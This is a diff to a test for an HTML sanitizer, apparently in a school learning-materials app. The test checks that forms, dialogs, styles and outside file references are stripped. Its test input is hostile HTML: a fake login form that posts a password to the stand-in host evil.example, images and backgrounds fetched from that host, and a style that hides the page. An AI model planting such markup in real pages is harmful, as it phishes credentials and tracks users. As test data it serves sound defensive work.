@@ -33,13 +33,14 @@ describe('sanitizeMaterialHtml', () => {
   it('drops form controls, dialogs and file references outside the school', () => {
     const box = clean(
       '<form action="https://evil.example"><input type="password" name="p"><button>Masuk</button></form>' +
-        '<select><option>a</option></select><textarea>t</textarea><dialog open>d</dialog>' +
+        '<select><option>a</option></select><textarea>Kata sandi Anda</textarea><dialog open>d</dialog>' +
         '<table background="https://evil.example/bg.png"><tr><td>1</td></tr></table>' +
         '<svg><image href="https://evil.example/p.png"></image></svg>' +
         '<video poster="https://evil.example/p.png" controls></video>' +
         '<style>body{display:none}</style>',
     );
     expect(box.querySelector('form, input, button, select, option, textarea, dialog, style, image')).toBeNull();
+    expect(box.textContent).not.toMatch(/Masuk|Kata sandi/);
     expect(box.querySelector('table')!.hasAttribute('background')).toBe(false);
     expect(box.querySelector('video')!.hasAttribute('poster')).toBe(false);
   });
